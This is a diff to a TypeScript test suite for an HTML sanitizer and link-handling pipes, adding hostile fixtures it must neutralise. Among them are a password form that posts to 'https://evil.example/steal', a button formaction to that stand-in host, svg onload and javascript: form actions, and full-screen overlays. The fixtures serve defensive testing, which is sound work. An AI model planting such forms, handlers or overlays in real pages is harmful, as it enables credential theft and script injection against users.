@@ -19,6 +19,32 @@ const HOSTILE: [string, string, RegExp][] = [
   ['svg onload', '<svg onload="window.hacked = 1"><circle r="2"></circle></svg>', /onload|hacked/i],
   ['style element', '<style>body { display: none }</style><p>Text</p>', /<style|display: none/i],
   ['form action', '<form action="javascript:window.hacked=1"><input name="q"></form>', /javascript|hacked/i],
+  [
+    'password form sending elsewhere',
+    '<form action="https://evil.example/steal" method="post"><label>Passwort <input type="password" name="pw"></label><button>Anmelden</button></form>',
+    /<form|<input|<button|evil\.example|password/i,
+  ],
+  [
+    'select and text area',
+    '<select name="s"><option>Ja</option></select><textarea>Hier</textarea>',
+    /<select|<option|<textarea/i,
+  ],
+  [
+    'fieldset with form button',
+    '<fieldset><button formaction="https://evil.example">Los</button></fieldset>',
+    /<fieldset|<button|evil/i,
+  ],
+  ['fixed overlay', '<div style="position: fixed; inset: 0; z-index: 99999">Gewinn!</div>', /fixed|99999/i],
+  ['sticky block', '<div style="POSITION:STICKY !important; top:0">Oben</div>', /sticky/i],
+  ['large stacking order', '<p style="position: relative; z-index: 2147483647">Über allem</p>', /z-index/i],
+];
+
+/** Inline styles that stay inside the article, and what they read as afterwards. */
+const KEPT_STYLES: [string, string][] = [
+  ['<p style="color: red;">Rot</p>', '<p style="color: red;">Rot</p>'],
+  ['<div style="position: relative; z-index: 2">Oben</div>', '<div style="position: relative; z-index: 2">Oben</div>'],
+  ['<div style="position: fixed; color: blue">Blau</div>', '<div style="color: blue;">Blau</div>'],
+  ['<div style="position: fixed">Text bleibt</div>', '<div>Text bleibt</div>'],
 ];
 
 function tap(element: Element): void {
@@ -39,6 +65,14 @@ describe('sanitizeHtml', () => {
   it('keeps formatting, classes, inline styles, images and web, mail, phone and relative links', () => {
     const links = '<a href="mailto:info@example.de">M</a><a href="tel:+4930123">T</a><a href="/news/1">R</a>';
     expect(sanitizeHtml(FRIENDLY + links)).toBe(FRIENDLY + links);
+  });
+
+  it.each(KEPT_STYLES)('keeps the style of %s that stays in the article', (html, kept) => {
+    expect(sanitizeHtml(html)).toBe(kept);
+  });
+
+  it('keeps the text of dropped form controls', () => {
+    expect(sanitizeHtml('<form><label>Name</label><button>Senden</button></form>')).toBe('<label>Name</label>Senden');
   });
 
   it.each([null, undefined, ''])('gives the empty text for %j', (html) => {
@@ -124,6 +158,18 @@ describe('SafeHtmlPipe and SafeLinksPipe', () => {
     page.querySelectorAll('.links *').forEach(tap);
     expect(page.querySelector('.links')!.innerHTML).not.toContain('javascript');
     expect(openLink).not.toHaveBeenCalled();
+  });
+
+  it('safeLinks opens absolute web, mail and phone addresses only', async () => {
+    const page = await render(
+      '<a href="/news/2">relativ</a><a href="//evil.example/x">ohne Schema</a>' +
+        '<a href="mailto:info@kestrova.example">Mail</a><a href=" https://kestrova.example/a ">Web</a>',
+    );
+    page.querySelectorAll('.links a').forEach(tap);
+    expect(openLink.mock.calls.map((call) => call[0])).toEqual([
+      'mailto:info@kestrova.example',
+      'https://kestrova.example/a',
+    ]);
   });
 
   it('an address is passed as a value, quotes and all, never as script text', async () => {
